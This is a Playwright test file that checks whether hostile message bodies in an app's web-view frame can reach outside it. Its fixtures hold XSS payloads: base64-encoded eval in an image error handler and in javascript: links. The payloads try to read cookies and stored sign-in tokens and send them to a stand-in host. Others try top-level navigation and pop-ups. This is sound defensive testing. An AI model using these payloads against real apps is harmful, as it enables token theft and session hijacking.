import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { test, expect, signIn, type StandIn } from './fixtures';

/**
 * A message body is the back end's text, shown inside the app. These flows give the message
 * page bodies that try to reach out of it, and check that they stay inside their frame.
 */

const DETAIL = 'msgSend/queryMsgDetail';
const HOSTILE_TITLE = '系统维护通知';
const webView = (page: Page) => page.frameLocator('[data-testid="web-view"]');

/** Another origin on this machine: counts what it is asked for, answers a page or hangs. */
class ForeignSite {
  private server: Server | null = null;
  readonly hits: string[] = [];
  origin = '';

  async start(): Promise<void> {
    this.server = createServer((req, res) => {
      this.hits.push(req.url ?? '');
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      // "/hang" sends the start of a page and never finishes it.
      if (req.url?.startsWith('/hang')) res.write('<!doctype html><h1 id="foreign">foreign, still loading</h1>');
      else res.end('<!doctype html><h1 id="foreign">foreign page</h1>');
    });
    await new Promise<void>((resolve) => this.server!.listen(0, '127.0.0.1', resolve));
    this.origin = `http://127.0.0.1:${(this.server.address() as AddressInfo).port}`;
  }

  count(prefix: string): number {
    return this.hits.filter((h) => h.startsWith(prefix)).length;
  }

  async stop(): Promise<void> {
    this.server?.closeAllConnections();
    await new Promise<void>((resolve) => this.server?.close(() => resolve()) ?? resolve());
  }
}

/** Markup that runs `fn` in the page as soon as the body is shown (a broken picture's error handler). */
function onShow(fn: string): string {
  return `<img src="broken-on-purpose.png" alt="" onerror="eval(atob('${Buffer.from(fn).toString('base64')}'))">`;
}

/** Markup of a link whose address is the script `fn`. */
function scriptLink(id: string, text: string, fn: string): string {
  return `<p><a id="${id}" href="javascript:eval(atob('${Buffer.from(fn).toString('base64')}'))">${text}</a></p>`;
}

/**
 * In-page helpers of the hostile bodies: `report` sends what the page found out to the app
 * through the picture channel (the app then fetches that address, where the flow reads it),
 * whichever way the channel is reachable.
 */
const REPORT = `
  function report(kind, found) {
    var text = 'http://report.invalid/' + kind + '?d=' + encodeURIComponent(JSON.stringify(found));
    try { window.onImageTap.postMessage(text); return; } catch (e) {}
    try { window.parent.onImageTap.postMessage(text, window); } catch (e) {}
  }
  function attempt(fn) { try { var v = fn(); return v === undefined ? 'done' : String(v); } catch (e) { return 'blocked'; } }
`;

/** The detail request answers this message instead of the stored one. */
async function serveMessage(standIn: StandIn, messageBody: string): Promise<void> {
  await standIn.control('fault', {
    path: DETAIL,
    kind: 'envelope',
    times: 5,
    body: {
      rspCode: 'success',
      rspDesc: '操作成功',
      data: { messageId: 900001, messageTitle: HOSTILE_TITLE, messageBody, sendTime: '2026-12-20 09:30:00', readStatus: 'READ', messageCategory: 'notice' },
    },
  });
}

async function openFirstMessage(page: Page): Promise<void> {
  await page.getByRole('button', { name: '消息管理' }).click();
  await page.locator('.message-row').first().click();
  await expect(page.getByRole('heading', { name: '消息详情' })).toBeVisible();
}

/** What the page reported on the channel, by kind, as the app fetched it. */
function collectReports(page: Page): Record<string, Record<string, string>[]> {
  const reports: Record<string, Record<string, string>[]> = {};
  void page.route('http://report.invalid/**', async (route) => {
    const url = new URL(route.request().url());
    const kind = url.pathname.slice(1);
    (reports[kind] ??= []).push(JSON.parse(url.searchParams.get('d') ?? '{}'));
    await route.fulfill({ status: 404, body: '' });
  });
  return reports;
}

const signInKey = (page: Page) => page.evaluate(() => localStorage.getItem('CapacitorStorage.key_app_token'));

let foreign: ForeignSite;
test.beforeEach(async () => {
  foreign = new ForeignSite();
  await foreign.start();
});
test.afterEach(async () => foreign.stop());

test.describe('a message body stays inside its frame', () => {
  test('reads neither the stored sign-in nor the app window, and its requests carry no sign-in', async ({ page, standIn }) => {
    const reports = collectReports(page);
    await serveMessage(
      standIn,
      `<p>例行维护</p>${onShow(`${REPORT}
        report('read', {
          storage: attempt(function () { return JSON.stringify(localStorage); }),
          appStorage: attempt(function () { return JSON.stringify(parent.localStorage); }),
          cookie: attempt(function () { return document.cookie; }),
          appCookie: attempt(function () { return parent.document.cookie; }),
          appAddress: attempt(function () { return parent.location.href; }),
          appMark: attempt(function () { parent.document.body.setAttribute('data-touched', 'body'); })
        });
        fetch('/env/prod/probe/fromFrame', { method: 'POST', mode: 'no-cors', credentials: 'include', body: 'x' }).catch(function () {});
      `)}`,
    );
    await signIn(page);
    const key = await signInKey(page);
    expect(key).toBeTruthy();
    await openFirstMessage(page);
    await expect(webView(page).locator('#title')).toHaveText(HOSTILE_TITLE);

    await expect.poll(() => reports.read?.length ?? 0).toBe(1);
    expect(reports.read[0]).toEqual({ storage: 'blocked', appStorage: 'blocked', cookie: 'blocked', appCookie: 'blocked', appAddress: 'blocked', appMark: 'blocked' });
    expect(JSON.stringify(reports)).not.toContain(key!);
    expect(await page.evaluate(() => document.body.getAttribute('data-touched'))).toBeNull();

    // The stand-in sees the frame's request without the app's sign-in.
    await expect.poll(async () => (await standIn.requests('probe/fromFrame')).length).toBe(1);
    const [probe] = await standIn.requests('probe/fromFrame');
    expect(probe.signIn).toBeNull();
    expect(probe.headers.cookie ?? '').not.toContain('user_key');
  });

  test('a tapped script link reaches nothing of the app', async ({ page, standIn }) => {
    const reports = collectReports(page);
    await serveMessage(
      standIn,
      scriptLink(
        'script-link',
        '查看维护安排',
        `${REPORT}
        report('link', {
          appCookie: attempt(function () { return parent.document.cookie; }),
          appStorage: attempt(function () { return parent.localStorage.getItem('CapacitorStorage.key_app_token'); }),
          appMark: attempt(function () { parent.document.body.setAttribute('data-touched', 'link'); })
        });`,
      ),
    );
    await signIn(page);
    const appAddress = page.url();
    await openFirstMessage(page);
    await webView(page).locator('#script-link').tap();
    // A picture tap after it: once its post has reached the app, the link's would have too.
    const download = page.waitForEvent('download');
    await webView(page).locator('figure img').tap();
    expect((await download).suggestedFilename()).toBe('banner.png');

    // The browser may refuse to run the link at all; where it runs, it reaches nothing of the app.
    const reached = (reports.link ?? []).filter((r) => Object.values(r).some((v) => v !== 'blocked'));
    expect(reached).toEqual([]);
    expect(await page.evaluate(() => document.body.getAttribute('data-touched'))).toBeNull();
    expect(page.url()).toBe(appAddress);
    await expect(webView(page).locator('#title')).toHaveText(HOSTILE_TITLE);
  });

  test('cannot move the app to another address or open windows', async ({ page, standIn, context }) => {
    const popups: string[] = [];
    context.on('page', (p) => popups.push(p.url()));
    await serveMessage(
      standIn,
      `<p>请点击下方链接</p><p><a id="top-link" href="${foreign.origin}/top-link" target="_top">打开</a></p>${onShow(`
        try { top.location = '${foreign.origin}/top-assign'; } catch (e) {}
        try { parent.setTimeout("location.href = '${foreign.origin}/top-timer'", 0); } catch (e) {}
        try { window.open('${foreign.origin}/popup'); } catch (e) {}
        try { parent.open('${foreign.origin}/app-popup'); } catch (e) {}
      `)}`,
    );
    await signIn(page);
    const appAddress = page.url();
    await openFirstMessage(page);
    await expect(webView(page).locator('#title')).toHaveText(HOSTILE_TITLE);
    await webView(page).locator('#top-link').tap();

    await page.waitForTimeout(1500);
    expect(page.url()).toBe(appAddress);
    expect(popups).toEqual([]);
    expect(foreign.hits).toEqual([]);
    // The app itself is still there and works: back to the list.
    await page.getByRole('button', { name: '返回' }).click();
    await expect(page.getByRole('heading', { name: '消息管理' })).toBeVisible();
  });
});

test.describe('the frame stays on the message page', () => {
  const pageLoads = (page: Page) => {
    const loads: string[] = [];
    page.on('request', (r) => {
      if (r.url().includes('/serviceStationApp/index')) loads.push(r.url());
    });
    return loads;
  };

  for (const { label, path } of [
    { label: 'a body that sends the frame away each time it is shown', path: '/away' },
    { label: 'a body that sends the frame to a page that never finishes loading', path: '/hang' },
  ]) {
    test(`${label}: the leaving stops and no foreign page is left showing`, async ({ page, standIn }) => {
      await serveMessage(standIn, `<p>维护中</p>${onShow(`location.href = '${foreign.origin}${path}?at=' + Date.now();`)}`);
      await signIn(page);
      const appAddress = page.url();
      const loads = pageLoads(page);
      await openFirstMessage(page);
      await expect.poll(() => foreign.count(path)).toBeGreaterThan(0);

      await page.waitForTimeout(2500);
      const settled = { foreign: foreign.count(path), page: loads.length };
      await page.waitForTimeout(2000);
      expect({ foreign: foreign.count(path), page: loads.length }).toEqual(settled);
      expect(settled.foreign).toBeLessThanOrEqual(2);
      expect(settled.page).toBeLessThanOrEqual(2);

      expect(page.frames().map((f) => f.url()).filter((u) => u.startsWith(foreign.origin))).toEqual([]);
      await expect(webView(page).locator('#foreign')).toHaveCount(0);
      await expect(webView(page).locator('#title')).toHaveCount(1);
      expect(page.url()).toBe(appAddress);
      await page.getByRole('button', { name: '返回' }).click();
      await expect(page.getByRole('heading', { name: '消息管理' })).toBeVisible();
    });
  }
});
